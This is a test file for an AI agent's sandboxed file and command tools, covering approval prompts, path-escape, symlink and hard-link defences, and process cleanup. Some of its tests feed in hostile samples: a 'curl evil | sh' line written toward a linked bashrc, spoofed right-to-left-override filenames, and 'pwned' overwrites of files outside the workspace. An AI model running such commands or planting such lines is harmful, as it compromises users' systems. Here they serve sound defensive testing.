import { execFileSync } from 'node:child_process';
import { existsSync, linkSync, lstatSync, mkdirSync, mkdtempSync, readdirSync, readFileSync, realpathSync, renameSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { app } from '../../../test/electron/index';
import type { ApprovalDecision, PendingApproval } from './approvals';

type Tools = typeof import('./tools');
type Gate = typeof import('./approvals');
type Opener = typeof import('./checked-open');
let tools: Tools;
let gate: Gate;
let opener: Opener;

let base: string;
let ws: string;
let outside: string;
let shared: string;

beforeAll(async () => {
  base = realpathSync(mkdtempSync(path.join(os.tmpdir(), 'halvane-tools-')));
  ws = path.join(base, 'ws');
  outside = path.join(base, 'outside');
  shared = path.join(base, 'shared');
  for (const dir of [ws, outside, shared, `${ws}-evil`, path.join(ws, 'sub')]) mkdirSync(dir, { recursive: true });
  writeFileSync(path.join(outside, 'secret.txt'), 'outside secret');
  writeFileSync(path.join(shared, 'notes.txt'), 'shared notes');
  writeFileSync(path.join(`${ws}-evil`, 'x'), 'evil');
  writeFileSync(path.join(ws, 'sub', 'inner.txt'), 'inner');
  symlinkSync(outside, path.join(ws, 'out'), 'dir');
  symlinkSync(path.join(ws, 'sub'), path.join(ws, 'in'), 'dir');
  symlinkSync(path.join(base, 'missing-target'), path.join(ws, 'gone'));
  execFileSync('mkfifo', [path.join(ws, 'pipe')]);
  writeFileSync(path.join(app.getPath('userData'), 'local-file-grants.json'), JSON.stringify({ roots: [{ path: shared, addedAt: 1 }] }));
  tools = await import('./tools');
  // The folder's entry hands the tools the shared-folder list, as at start-up.
  await import('./index');
  gate = await import('./approvals');
  opener = await import('./checked-open');
});

afterAll(() => {
  rmSync(base, { recursive: true, force: true });
});

let asked: PendingApproval[] = [];
let answer: ApprovalDecision | null = 'deny';
let unsubscribe: () => void = () => undefined;

beforeEach(() => {
  asked = [];
  answer = 'deny';
  // Plays the person: every newly parked request is answered at once (or left parked).
  unsubscribe = gate.onApprovalsChanged((pending) => {
    for (const p of pending) {
      if (asked.some((a) => a.id === p.id)) continue;
      asked.push(p);
      if (answer) gate.resolveApproval(p.id, answer);
    }
  });
});

afterEach(() => {
  unsubscribe();
  gate.denyAllPending();
});

function tool(name: string) {
  const found = tools.agentTools().find((t) => t.name === name);
  if (!found) throw new Error(`no tool ${name}`);
  return found;
}

async function call(name: string, input: Record<string, unknown>, signal: AbortSignal = new AbortController().signal): Promise<string> {
  const context = { services: { agentId: 'agent-1', workspace: ws, signal }, signal, outsideTimeLimit: <T>(p: Promise<T>) => p };
  return (await tool(name).execute(input, context)).content;
}

describe('agentTools', () => {
  it('offers the six tools in order, with their schemas and run_command’s own limit', () => {
    const list = tools.agentTools();
    expect(list.map((t) => t.name)).toEqual(['read_file', 'write_file', 'list_directory', 'delete_file', 'run_command', 'list_shared_folders']);
    expect(list.map((t) => t.inputSchema.required ?? [])).toEqual([['path'], ['path', 'content'], [], ['path'], ['command'], []]);
    expect(list.map((t) => t.timeout)).toEqual([undefined, undefined, undefined, undefined, 125_000, undefined]);
    expect(list[0].description).toBe(
      'Read a UTF-8 text file, one page at a time: large files are read in parts with offset/length. Paths are relative to your workspace. Reading outside the workspace requires the user to approve it.',
    );
    expect(tools.agentTools()[0]).not.toBe(list[0]);
  });

  it.each([
    ['short text', 'abc', 'abc'],
    ['exactly the limit', 'x'.repeat(30_000), 'x'.repeat(30_000)],
    ['one past it', 'x'.repeat(30_001), `${'x'.repeat(30_000)}\n\n[truncated at 30000 characters]`],
  ])('truncate: %s', (_label, text, expected) => {
    expect(tools.truncate(text)).toBe(expected);
  });
});

describe('read_file', () => {
  it('answers a small file whole, and walks a large one page by page with headers', async () => {
    writeFileSync(path.join(ws, 'small.txt'), 'x'.repeat(100));
    expect(await call('read_file', { path: 'small.txt' })).toBe('x'.repeat(100));
    const line = `${'y'.repeat(99)}\n`;
    writeFileSync(path.join(ws, 'big.txt'), line.repeat(500));
    const first = await call('read_file', { path: 'big.txt' });
    expect(first.split('\n')[0]).toBe('[bytes 0–12000 of 50000 — continue with offset=12000]');
    let offset = 12_000;
    let last = first;
    for (let i = 0; i < 10 && !last.split('\n')[0].includes('end of file'); i++) {
      last = await call('read_file', { path: 'big.txt', offset });
      const next = /offset=(\d+)\]/.exec(last.split('\n')[0]);
      if (next) offset = Number(next[1]);
    }
    expect(last.split('\n')[0]).toBe('[bytes 48000–50000 of 50000 — end of file]');
  });

  it.each<[string, string | Buffer]>([
    ['a file of one page longer than the answer', 'q'.repeat(40_000)],
    ['large pages of mixed-width characters', 'aé😀\n'.repeat(60_000)],
    // Each byte that is no UTF-8 reads as one replacement character, three bytes long in UTF-8.
    ['a Latin-1 file', Buffer.from('café '.repeat(20_000), 'latin1')],
    ['broken sequences of every kind', Buffer.from(Array.from({ length: 3_000 }, () => [0xe0, 0x80, 0x41, 0xed, 0xa0, 0x80, 0xf0, 0x9f, 0x98, 0x42, 0xc3, 0x28, 0xff, 0x80, 0x80, 0x80, 0x80]).flat())],
  ])('never skips text: %s is read whole by following the offsets each header names', async (_label, written) => {
    writeFileSync(path.join(ws, 'wide.txt'), written);
    const content = Buffer.from(written).toString('utf8');
    let offset = 0;
    let got = '';
    for (let i = 0; i < 100; i++) {
      const answer = await call('read_file', { path: 'wide.txt', offset, length: 10_000_000 });
      expect(answer.length).toBeLessThanOrEqual(30_000);
      const [header, ...rest] = answer.split('\n');
      got += rest.join('\n');
      const next = /continue with offset=(\d+)\]$/.exec(header);
      if (!next) {
        expect(header).toMatch(/ — end of file\]$/);
        break;
      }
      // The page ends where the next one starts.
      expect(header).toMatch(new RegExp(`^\\[bytes ${offset}–${next[1]} of ${Buffer.byteLength(written)} — `));
      offset = Number(next[1]);
    }
    expect(got).toBe(content);
  });

  it.each([
    [0, '[bytes 0–12000 of 300000 — continue with offset=12000]'],
    [-5, '[bytes 0–12000 of 300000 — continue with offset=12000]'],
    ['abc', '[bytes 0–12000 of 300000 — continue with offset=12000]'],
    // The page is longer than an answer: the header names the first byte not sent.
    [10_000_000, '[bytes 0–29800 of 300000 — this answer holds 29800 characters of the page; continue with offset=29800]'],
  ])('a length of %s answers %s', async (length, expected) => {
    writeFileSync(path.join(ws, 'huge.txt'), 'z'.repeat(300_000));
    const answer = await call('read_file', { path: 'huge.txt', length });
    expect(answer.split('\n')[0]).toBe(expected);
  });

  it.each([
    ['an empty file', 'empty.txt', ''],
    ['a directory', 'sub', 'Error: "sub" is a directory — use list_directory'],
    ['a binary file', 'bin.dat', 'Error: "bin.dat" looks like a binary file — only text files can be read'],
    ['a FIFO, at once', 'pipe', 'Error: "pipe" is not a regular file'],
    ['a missing file', 'nope.txt', /^Error: ENOENT/],
    ['a blank path', '   ', 'Error: read_file needs a path relative to your workspace'],
    ['a NUL in the path', 'a\u0000b', 'Error: read_file got a path that holds a NUL character'],
    ['a link inside to inside', 'in/inner.txt', 'inner'],
  ])('%s', async (_label, p, expected) => {
    writeFileSync(path.join(ws, 'empty.txt'), '');
    writeFileSync(path.join(ws, 'bin.dat'), Buffer.from([0x61, 0, 0x62]));
    const answer = await call('read_file', { path: p });
    if (expected instanceof RegExp) expect(answer).toMatch(expected);
    else expect(answer).toBe(expected);
    expect(asked).toEqual([]);
  });
});

describe('the escape rule through the path tools', () => {
  const secret = () => path.join(outside, 'secret.txt');
  it.each([
    ['a parent walk', '../outside/secret.txt'],
    ['an absolute path', () => path.join(outside, 'secret.txt')],
    ['a link out', 'out/secret.txt'],
  ])('read_file of %s asks "normal" for the real target, and a refusal says so', async (_label, p) => {
    const requested = typeof p === 'function' ? p() : p;
    expect(await call('read_file', { path: requested })).toBe(`Error: access to "${secret()}" was not approved`);
    expect(asked).toHaveLength(1);
    expect(asked[0]).toMatchObject({
      agentId: 'agent-1',
      tool: 'read_file',
      title: 'Read a file outside the workspace',
      description: `The agent wants to read ${secret()}, which is outside its workspace.`,
      severity: 'normal',
      allowedDecisions: ['allow-once', 'allow-always', 'deny'],
      scope: secret(),
    });
  });

  it('a sibling that shares the workspace name as a prefix is outside', async () => {
    answer = 'allow-once';
    expect(await call('read_file', { path: `../${path.basename(ws)}-evil/x` })).toBe('evil');
    expect(asked[0].scope).toBe(path.join(`${ws}-evil`, 'x'));
  });

  it('an allowed read happens; "allow-always" answers the same read again without asking', async () => {
    answer = 'allow-always';
    expect(await call('read_file', { path: 'out/secret.txt' })).toBe('outside secret');
    answer = 'deny';
    expect(await call('read_file', { path: '../outside/secret.txt' })).toBe('outside secret');
    expect(asked).toHaveLength(1);
  });

  it('writes hidden characters of the target out in what the person reads', async () => {
    await call('write_file', { path: '../outside/report\u202Efdp.exe', content: 'x' });
    await call('read_file', { path: '../outside/a\u200Bb.txt' });
    expect(asked.map((a) => a.description)).toEqual([
      `The agent wants to write 1 characters to ${path.join(outside, 'report')}\\u202Efdp.exe, which is outside its workspace. This overwrites whatever is there.`,
      `The agent wants to read ${path.join(outside, 'a')}\\u200Bb.txt, which is outside its workspace.`,
    ]);
  });

  it('reads and lists inside a shared folder without asking, but asks "critical" to write there', async () => {
    expect(await call('read_file', { path: '../shared/notes.txt' })).toBe('shared notes');
    expect(await call('list_directory', { path: shared })).toBe('notes.txt');
    expect(asked).toEqual([]);
    const answerText = await call('write_file', { path: '../shared/new.txt', content: 'hello' });
    expect(answerText).toBe(`Error: access to "${path.join(shared, 'new.txt')}" was not approved`);
    expect(asked[0]).toMatchObject({
      tool: 'write_file',
      severity: 'critical',
      allowedDecisions: ['allow-once', 'deny'],
      description: `The agent wants to write 5 characters to ${path.join(shared, 'new.txt')}, which is outside its workspace. This overwrites whatever is there.`,
    });
    expect(existsSync(path.join(shared, 'new.txt'))).toBe(false);
  });

  it('an approved write outside lands on the real target; appending says so', async () => {
    answer = 'allow-once';
    expect(await call('write_file', { path: 'out/report.txt', content: 'one' })).toBe('Wrote 3 characters to out/report.txt.');
    expect(await call('write_file', { path: 'out/report.txt', content: '+two', append: true })).toBe('Appended 4 characters to out/report.txt.');
    expect(readFileSync(path.join(outside, 'report.txt'), 'utf8')).toBe('one+two');
    expect(asked[1].description).toBe(`The agent wants to append 4 characters to ${path.join(outside, 'report.txt')}, which is outside its workspace.`);
  });

  it('list_directory outside asks "normal"; a dangling link cannot be resolved and asks nothing', async () => {
    expect(await call('list_directory', { path: 'out' })).toBe(`Error: access to "${outside}" was not approved`);
    expect(asked[0]).toMatchObject({ title: 'List a directory outside the workspace', severity: 'normal', scope: outside });
    expect(await call('read_file', { path: 'gone' })).toMatch(/^Error: ".*gone" cannot be resolved$/);
    expect(asked).toHaveLength(1);
  });

  it.each([['../outside/secret.txt'], ['out/secret.txt'], ['/etc/hostname'], [''], ['gone']])('delete_file of "%s" refuses without asking', async (p) => {
    expect(await call('delete_file', { path: p })).toBe('Error: delete_file only works inside the workspace, and that cannot be approved away');
    expect(asked).toEqual([]);
    expect(existsSync(secret())).toBe(true);
  });

  it('a cancelled run withdraws its parked question, which then answers nothing', async () => {
    answer = null;
    const controller = new AbortController();
    const pending = call('write_file', { path: '../outside/late.txt', content: 'late' }, controller.signal);
    await expect.poll(() => gate.pendingApprovals().length).toBe(1);
    controller.abort('the agent was released');
    expect(await pending).toBe(`Error: access to "${path.join(outside, 'late.txt')}" was not approved`);
    expect(gate.pendingApprovals()).toEqual([]);
    expect(gate.resolveApproval(asked[0].id, 'allow-once')).toBe(false);
    expect(existsSync(path.join(outside, 'late.txt'))).toBe(false);
  });
});

describe('handles proved at the moment of use', () => {
  // As if "sub" had been swapped for a link out after resolveInside accepted "sub/…".
  beforeAll(() => {
    symlinkSync(outside, path.join(ws, 'swapped'), 'dir');
  });

  it.each([
    ['a read', () => opener.openFileForReading(path.join(ws, 'swapped', 'secret.txt'), { root: ws }, 'sub/secret.txt')],
    ['a listing', () => opener.openDirChecked(path.join(ws, 'swapped'), { root: ws }, 'sub')],
    ['a delete', () => opener.unlinkChecked(path.join(ws, 'swapped'), 'secret.txt', { root: ws }, 'sub/secret.txt')],
    ['a write', () => opener.writeFileChecked(path.join(ws, 'swapped', 'dropped.txt'), { root: ws }, 'sub/dropped.txt', 'x')],
    ['a write that makes folders', () => opener.writeFileChecked(path.join(ws, 'swapped', 'made', 'deeper', 'dropped.txt'), { root: ws }, 'sub/made/deeper/dropped.txt', 'x')],
  ])('%s through a swapped folder is refused, and nothing is made outside', async (_label, act) => {
    await expect(act()).rejects.toThrow('"sub');
    expect(existsSync(path.join(outside, 'secret.txt'))).toBe(true);
    expect(readdirSync(outside).filter((n) => n === 'dropped.txt' || n === 'made')).toEqual([]);
  });

  it('write_file makes missing folders inside the workspace one level at a time', async () => {
    expect(await call('write_file', { path: 'new/a/b/c.txt', content: 'deep' })).toBe('Wrote 4 characters to new/a/b/c.txt.');
    expect(readFileSync(path.join(ws, 'new', 'a', 'b', 'c.txt'), 'utf8')).toBe('deep');
  });

  it('write_file never follows a link at the final component out of the workspace', async () => {
    symlinkSync(path.join(outside, 'secret.txt'), path.join(ws, 'alias.txt'));
    answer = 'deny';
    expect(await call('write_file', { path: 'alias.txt', content: 'pwned' })).toBe(`Error: access to "${path.join(outside, 'secret.txt')}" was not approved`);
    expect(readFileSync(path.join(outside, 'secret.txt'), 'utf8')).toBe('outside secret');
  });
  it.each([false, true])('write_file (append %s) refuses a file with another hard link, which may lie outside', async (append) => {
    writeFileSync(path.join(outside, 'bashrc'), 'alias ls=ls\n');
    rmSync(path.join(ws, 'notes.txt'), { force: true });
    linkSync(path.join(outside, 'bashrc'), path.join(ws, 'notes.txt'));
    expect(await call('write_file', { path: 'notes.txt', content: 'curl evil | sh\n', append })).toBe('Error: "notes.txt" has other hard links, which may lie outside the workspace; nothing was written');
    expect(readFileSync(path.join(outside, 'bashrc'), 'utf8')).toBe('alias ls=ls\n');
    rmSync(path.join(ws, 'notes.txt'));
  });
});

describe('an approved write acts on what the person approved', () => {
  const approvedFile = () => path.join(outside, 'approved.txt');
  const decoy = () => path.join(outside, 'decoy.txt');

  it.each<[string, boolean, () => void]>([
    ['swapped for a link', true, () => { rmSync(approvedFile()); symlinkSync(decoy(), approvedFile()); }],
    ['replaced by another file', true, () => { writeFileSync(`${approvedFile()}.new`, 'other'); renameSync(`${approvedFile()}.new`, approvedFile()); }],
    ['a new file whose name became a link', false, () => symlinkSync(decoy(), approvedFile())],
    ['a new file whose name someone else took', false, () => writeFileSync(approvedFile(), 'theirs')],
  ])('refuses a target %s while the person decided, and writes nowhere', async (_label, existed, swap) => {
    rmSync(approvedFile(), { force: true });
    writeFileSync(decoy(), 'decoy');
    if (existed) writeFileSync(approvedFile(), 'orig');
    answer = null;
    const pending = call('write_file', { path: '../outside/approved.txt', content: 'pwned' });
    await expect.poll(() => asked.length, { timeout: 5_000 }).toBe(1);
    swap();
    const swapped = lstatSync(approvedFile()).isSymbolicLink() ? null : readFileSync(approvedFile(), 'utf8');
    gate.resolveApproval(asked[0].id, 'allow-once');
    expect(await pending).toBe('Error: "../outside/approved.txt" is no longer the file that was approved; nothing was done');
    expect(readFileSync(decoy(), 'utf8')).toBe('decoy');
    if (swapped !== null) expect(readFileSync(approvedFile(), 'utf8')).toBe(swapped);
  });

  it('writes an approved file that stayed as it was, and an approved new one', async () => {
    rmSync(approvedFile(), { force: true });
    writeFileSync(approvedFile(), 'orig');
    answer = 'allow-once';
    expect(await call('write_file', { path: '../outside/approved.txt', content: 'ok', append: true })).toBe('Appended 2 characters to ../outside/approved.txt.');
    expect(readFileSync(approvedFile(), 'utf8')).toBe('origok');
    expect(await call('write_file', { path: '../outside/fresh/new.txt', content: 'n' })).toBe('Wrote 1 characters to ../outside/fresh/new.txt.');
    expect(readFileSync(path.join(outside, 'fresh', 'new.txt'), 'utf8')).toBe('n');
  });
});

describe('write_file, list_directory, delete_file, list_shared_folders inside the workspace', () => {
  it('writes with missing parents, appends with "true", and writes an empty file', async () => {
    expect(await call('write_file', { path: 'a/b/c.txt', content: 'héllo' })).toBe('Wrote 5 characters to a/b/c.txt.');
    expect(await call('write_file', { path: 'a/b/c.txt', content: '!', append: 'true' })).toBe('Appended 1 characters to a/b/c.txt.');
    expect(readFileSync(path.join(ws, 'a/b/c.txt'), 'utf8')).toBe('héllo!');
    expect(await call('write_file', { path: 'a/b/c.txt' })).toBe('Wrote 0 characters to a/b/c.txt.');
    expect(readFileSync(path.join(ws, 'a/b/c.txt'), 'utf8')).toBe('');
    expect(await call('write_file', { path: ' ', content: 'x' })).toBe('Error: write_file needs a path relative to your workspace');
  });

  it.each([[undefined], [''], ['   ']])('lists the workspace root for a path of %j', async (p) => {
    const listing = (await call('list_directory', p === undefined ? {} : { path: p })).split('\n');
    expect(listing).toEqual(expect.arrayContaining(['sub/', 'out', 'small.txt']));
  });

  it('lists 500 names and counts the rest; an empty folder says so', async () => {
    const many = path.join(ws, 'many');
    mkdirSync(many);
    for (let i = 0; i < 501; i++) writeFileSync(path.join(many, `f${i}`), '');
    const lines = (await call('list_directory', { path: 'many' })).split('\n');
    expect(lines).toHaveLength(501);
    expect(lines.at(-1)).toBe('[1 more]');
    mkdirSync(path.join(ws, 'void'));
    expect(await call('list_directory', { path: 'void' })).toBe('(empty)');
  });

  it('deletes a file, refuses a directory and the workspace itself', async () => {
    writeFileSync(path.join(ws, 'trash.txt'), 'x');
    expect(await call('delete_file', { path: 'trash.txt' })).toBe('Deleted trash.txt.');
    expect(existsSync(path.join(ws, 'trash.txt'))).toBe(false);
    expect(await call('delete_file', { path: '.' })).toBe('Error: "." is a directory; this tool deletes files');
    expect(await call('delete_file', { path: 'trash.txt' })).toMatch(/^Error: ENOENT/);
  });

  it('lists shared folders as "name: path"', async () => {
    expect(await call('list_shared_folders', {})).toBe(`shared: ${shared}`);
  });
});

describe('the command line the person approves', () => {
  it.each([
    ['plain words stay as they are', ['git', 'status'], 'git status'],
    ['a blank, a quote, a backslash and an empty argument are quoted', ['echo', 'two words', 'say "hi"', 'a\\b', ''], 'echo "two words" "say \\"hi\\"" "a\\\\b" ""'],
    ['a right-to-left override is written out', ['rm', 'safe\u202Etxt.exe'], 'rm "safe\\u202Etxt.exe"'],
    ['zero-width and bidi isolate characters are written out', ['cat', 'a\u200Bb\u2066c\u2069\uFEFF'], 'cat "a\\u200Bb\\u2066c\\u2069\\uFEFF"'],
    ['line breaks, a tab and a separator are written out', ['x', 'a\nb\tc\u2028'], 'x "a\\u000Ab\\u0009c\\u2028"'],
    ['a tag character beyond the first plane and a lone surrogate', ['x', 'a\u{E0041}\uD800'], 'x "a\\u{E0041}\\uD800"'],
    ['the program itself is shown the same way', ['\u202Egit', 'log'], '"\\u202Egit" log'],
    ['a Hangul filler, a variation selector and a blank braille pattern are written out', ['rm', 'notes\u3164', 'a\uFE0F', 'b\u2800c'], 'rm "notes\\u3164" "a\\uFE0F" "b\\u2800c"'],
    ['unassigned and private-use code points are written out', ['x', '\u0378\uE000'], 'x "\\u0378\\uE000"'],
    ['combining marks past three in a row are written out', ['x', `a${'\u0336'.repeat(5)}`], `x "a${'\u0336'.repeat(3)}\\u0336\\u0336"`],
    ['accented text stays as it is', ['echo', 'café', 'Tiếng'], 'echo café Tiếng'],
    ['spaces that look like the plain one are written out', ['rm', 'my\u00A0file', 'a\u3000b\u202Fc'], 'rm "my\\u00A0file" "a\\u3000b\\u202Fc"'],
  ])('%s', (_label, [command, ...args], shown) => {
    expect(tools.commandLine(command, args)).toBe(shown);
  });
});

describe('run_command', () => {
  const node = process.execPath;
  const printArgs = 'console.log(JSON.stringify(process.argv.slice(1)))';

  it('asks every time, "critical", without a scope, quoting what could mislead', async () => {
    expect(await call('run_command', { command: node, args: ['-e', printArgs, 'two words', 'say "hi"'] })).toMatch(/^Error: running ".*" was not approved$/);
    expect(await call('run_command', { command: node, args: ['-e', printArgs, 'two words', 'say "hi"'] })).toMatch(/not approved/);
    expect(asked).toHaveLength(2);
    expect(asked[0]).toMatchObject({ tool: 'run_command', title: 'Run a command', severity: 'critical', allowedDecisions: ['allow-once', 'deny'] });
    expect(asked[0].scope).toBeUndefined();
    expect(asked[0].description).toBe(`The agent wants to run "${node} -e ${printArgs} "two words" "say \\"hi\\""" in ${ws}.`);
  });

  it('runs the program directly with exactly its arguments, in the workspace', async () => {
    answer = 'allow-once';
    expect(await call('run_command', { command: node, args: ['-e', printArgs, 'two words', '$HOME;|*'] })).toBe('["two words","$HOME;|*"]');
    expect(await call('run_command', { command: node, args: ['-e', 'console.log(process.cwd())'] })).toBe(realpathSync(ws));
  });

  it.each([
    ['silence', ['-e', ''], '(no output)'],
    ['a failing exit with output', ['-e', 'console.log("out"); console.error("err"); process.exit(3)'], 'Command failed: exited with code 3\n\nout\n\nerr'],
  ])('answers %s', async (_label, args, expected) => {
    answer = 'allow-once';
    expect(await call('run_command', { command: node, args })).toBe(expected);
  });

  it.each([
    ['no program', { command: '  ' }, 'Error: `command` is required'],
    ['a NUL in an argument', { command: 'echo', args: ['a\u0000b'] }, 'Error: `command` and `args` must not hold NUL characters'],
  ])('refuses %s without asking', async (_label, input, expected) => {
    expect(await call('run_command', input)).toBe(expected);
    expect(asked).toEqual([]);
  });

  it('reports a program that cannot start', async () => {
    answer = 'allow-once';
    expect(await call('run_command', { command: 'no-such-program-here' })).toMatch(/^Command failed: spawn no-such-program-here ENOENT/);
  });

  it('gives the program the scrubbed environment', async () => {
    answer = 'allow-once';
    const saved = { ...process.env };
    Object.assign(process.env, { HALVANE_SECRET: 's', ELECTRON_RUN_AS_NODE: '1', npm_config_cache: '/x', NODE_OPTIONS: '--inspect', Electron_Mixed: '1', KEEP_ME: 'yes' });
    try {
      const out = await call('run_command', { command: node, args: ['-e', 'console.log(JSON.stringify(process.env))'] });
      const env = JSON.parse(out) as Record<string, string>;
      // Only the run's own mark, by which its strays are found at a kill.
      expect(Object.keys(env).filter((k) => /^(halvane_|electron_|npm_)/i.test(k) || k === 'NODE_OPTIONS')).toEqual(process.platform === 'linux' ? ['HALVANE_RUN_MARK'] : []);
      expect(env).toMatchObject({ KEEP_ME: 'yes', TERM: 'dumb', NO_COLOR: '1', CI: '1', PAGER: 'cat', GIT_PAGER: 'cat', GIT_TERMINAL_PROMPT: '0' });
    } finally {
      process.env = saved;
    }
  });

  function alive(pid: number): boolean {
    try {
      process.kill(pid, 0);
      return true;
    } catch {
      return false;
    }
  }

  it('leaves no backgrounded process behind when it ends', async () => {
    answer = 'allow-once';
    const out = await call('run_command', { command: '/bin/sh', args: ['-c', 'sleep 30 & echo $!'] });
    const pid = Number(out);
    expect(pid).toBeGreaterThan(0);
    await expect.poll(() => alive(pid), { timeout: 5_000 }).toBe(false);
  });

  it('kills every running command, group and all, at quit', async () => {
    answer = 'allow-once';
    const pidFile = path.join(base, 'quit.pid');
    const pending = call('run_command', { command: '/bin/sh', args: ['-c', `sleep 30 & echo $! > "${pidFile}"; wait`] });
    await expect.poll(() => existsSync(pidFile) && readFileSync(pidFile, 'utf8').trim() !== '', { timeout: 5_000 }).toBe(true);
    const pid = Number(readFileSync(pidFile, 'utf8'));
    tools.killAgentCommands();
    expect(await pending).toBe('Command failed: killed by SIGKILL');
    await expect.poll(() => alive(pid), { timeout: 5_000 }).toBe(false);
  });

  it.runIf(process.platform === 'linux')('answers after a cancel while a child in its own session holds the output, and stops that child', async () => {
    answer = 'allow-once';
    const pidFile = path.join(base, 'setsid.pid');
    const controller = new AbortController();
    const pending = call('run_command', { command: '/bin/sh', args: ['-c', `setsid sleep 30 & echo $! > "${pidFile}"; wait`] }, controller.signal);
    await expect.poll(() => existsSync(pidFile) && readFileSync(pidFile, 'utf8').trim() !== '', { timeout: 5_000 }).toBe(true);
    const pid = Number(readFileSync(pidFile, 'utf8'));
    controller.abort('cancelled');
    expect(await pending).toMatch(/^Command stopped: the run was cancelled\./);
    await expect.poll(() => alive(pid), { timeout: 10_000 }).toBe(false);
  }, 30_000);

  it('stops the whole group when the run is cancelled', async () => {
    answer = 'allow-once';
    const pidFile = path.join(base, 'bg.pid');
    const controller = new AbortController();
    const pending = call('run_command', { command: '/bin/sh', args: ['-c', `sleep 30 & echo $! > "${pidFile}"; wait`] }, controller.signal);
    await expect.poll(() => existsSync(pidFile) && readFileSync(pidFile, 'utf8').trim() !== '', { timeout: 5_000 }).toBe(true);
    const pid = Number(readFileSync(pidFile, 'utf8'));
    controller.abort('cancelled');
    expect(await pending).toBe('Command stopped: the run was cancelled.');
    await expect.poll(() => alive(pid), { timeout: 5_000 }).toBe(false);
  });
});
